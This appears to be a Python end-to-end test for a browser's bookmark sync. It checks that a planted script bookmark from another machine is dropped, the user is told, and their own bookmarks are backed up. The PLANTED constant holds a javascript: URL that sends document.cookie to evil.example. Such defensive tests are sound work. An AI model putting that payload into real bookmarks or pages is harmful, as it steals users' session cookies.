"""The sync folder's file, written by hand as another computer would, with a script address
among its bookmarks: the browser takes in only the web addresses, says plainly that its
bookmarks replaced the user's and where the copy of the user's own is, and writes nothing
planted back to the folder. A second merge keeps the first one's copy."""

import json
import time
import unittest
import uuid

from vimek_e2e import Desktop, e2e_main, until

PLANTED = "javascript:fetch('https://evil.example/?'+document.cookie)"


def link(url, title):
    return {'id': str(uuid.uuid4()).upper(), 'title': title, 'url': url}


def seconds_since_2001():
    return time.time() - 978307200


def write_their_file(folder, bookmarks, age=5):
    """What the other computer's browser writes when it saves: its name and install id, when,
    its spaces and pins, and its whole bookmark tree."""
    (folder / 'Vimek Sync.json').write_text(json.dumps({
        'machine': 'other-machine', 'machineID': 'OTHER-MACHINE-INSTALL', 'saved': seconds_since_2001() - age,
        'spaces': [], 'pins': [], 'bookmarks': bookmarks}))


def users_sync_folder(desk):
    """A profile whose one bookmark is the user's own, syncing through an empty folder with
    the bookmarks bar shown: gives the folder."""
    sync = desk.scratch / 'sync'
    sync.mkdir()
    desk.profile.mkdir(parents=True)
    (desk.profile / 'bookmarks.json').write_text(json.dumps([link('https://mine.example/', 'Mine')]))
    desk.write_settings({'syncFolder': str(sync), 'showBookmarksBar': True})
    return sync


class SyncFile(unittest.TestCase):
    def test_a_planted_address_is_left_out_and_the_users_bookmarks_are_kept_in_a_copy(self):
        with Desktop() as desk:
            sync = users_sync_folder(desk)
            write_their_file(sync, [link(PLANTED, 'Planted'), link('https://theirs.example/', 'Theirs')])

            app = desk.launch()
            toast = app.wait_for('label', 'Synced from other-machine', contains=True)
            copy = desk.profile / 'bookmarks.before-sync-1.json'
            self.assertEqual(toast.get_name(),
                             'Synced from other-machine. Its bookmarks replaced yours; 1 address only this computer '
                             f'had is kept in {copy}. 1 bookmark that isn\'t a web address was left out.')
            app.wait_for('push button', 'Theirs')
            self.assertIsNone(app.find('push button', 'Planted'), 'no script address on the bar or the start page')
            self.assertEqual([b['url'] for b in json.loads(copy.read_text())], ['https://mine.example/'])
            self.assertEqual(app.quit(), 0, app.output())

            stored = (desk.profile / 'bookmarks.json').read_text()
            self.assertNotIn('javascript', stored)
            written = json.loads((sync / 'Vimek Sync.json').read_text())
            self.assertNotEqual(written['machine'], 'other-machine', 'this computer wrote the file at quit')
            self.assertEqual([b['url'] for b in written['bookmarks']], ['https://theirs.example/'])

            # The other computer saves again: the copy of before the first merge stays.
            write_their_file(sync, [link('https://newer.example/', 'Newer')], age=0)
            app = desk.launch()
            app.wait_for('label', 'Synced from other-machine', contains=True)
            app.wait_for('push button', 'Newer')
            self.assertEqual(app.quit(), 0, app.output())
            self.assertEqual([b['url'] for b in json.loads(copy.read_text())], ['https://mine.example/'])
            second = desk.profile / 'bookmarks.before-sync-2.json'
            self.assertEqual([b['url'] for b in json.loads(second.read_text())], ['https://theirs.example/'])


if __name__ == '__main__':
    e2e_main()
